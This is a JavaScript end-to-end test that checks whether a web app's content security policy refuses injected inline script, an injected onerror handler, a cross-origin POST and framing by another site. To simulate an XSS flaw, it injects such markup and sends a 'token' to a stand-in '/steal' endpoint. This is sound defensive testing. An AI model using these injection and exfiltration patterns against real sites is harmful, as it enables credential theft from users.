export const title = 'the served page refuses injected inline script, foreign connections and framing';

/** Injects markup as an XSS flaw would and reports what ran and what the policy refused. */
async function inject(page) {
  return page.evaluate(async () => {
    const refused = [];
    document.addEventListener('securitypolicyviolation', (event) => refused.push(event.effectiveDirective));
    window.__injectedRan = [];
    const script = document.createElement('script');
    script.textContent = 'window.__injectedRan.push("script")';
    document.body.append(script);
    const holder = document.createElement('div');
    holder.innerHTML = '<img src="/missing-picture.png" onerror="window.__injectedRan.push(\'handler\')">';
    document.body.append(holder);
    let foreignAnswered = true;
    try {
      await fetch('http://127.0.0.2:9/steal', { method: 'POST', body: 'token' });
    } catch {
      foreignAnswered = false;
    }
    await new Promise((resolve) => setTimeout(resolve, 500));
    script.remove();
    holder.remove();
    return { ran: window.__injectedRan, foreignAnswered, refused: [...new Set(refused)].sort() };
  });
}

export default async function journey(t) {
  const { alice, password } = t.accounts;
  const page = await t.openApp();

  t.step('the page comes with its content policy and works under it');
  await t.signIn(page, alice.handle, password);
  await t.see(page, 'Команда VANTOMIR');
  const shell = await page.request.get(t.webUrl);
  t.assert.match(shell.headers()['content-security-policy'], /script-src 'self' 'wasm-unsafe-eval'; /);

  t.step('injected inline script, an inline handler and a foreign connection are refused');
  const outcome = await inject(page);
  t.assert.deepEqual(outcome.ran, []);
  t.assert.equal(outcome.foreignAnswered, false);
  t.assert.deepEqual(outcome.refused, ['connect-src', 'script-src-attr', 'script-src-elem']);
  // Refused on purpose: these lines are what this step expects, not a fault of the app.
  t.assert.ok(t.policyViolations.length >= 3, t.policyViolations.join('\n'));
  t.policyViolations.splice(0);
  await t.see(page, 'Команда VANTOMIR');

  t.step('another site cannot frame the app');
  const framer = await page.context().newPage();
  const refusedFrame = framer.waitForEvent('console', { predicate: (message) => /frame-ancestors/.test(message.text()) });
  await framer.setContent(`<iframe src="${t.webUrl}" title="app"></iframe>`);
  await refusedFrame;
  t.assert.equal(await framer.frames()[1]?.getByText('Войти по почте').count().catch(() => 0) ?? 0, 0);
  await framer.close();
}
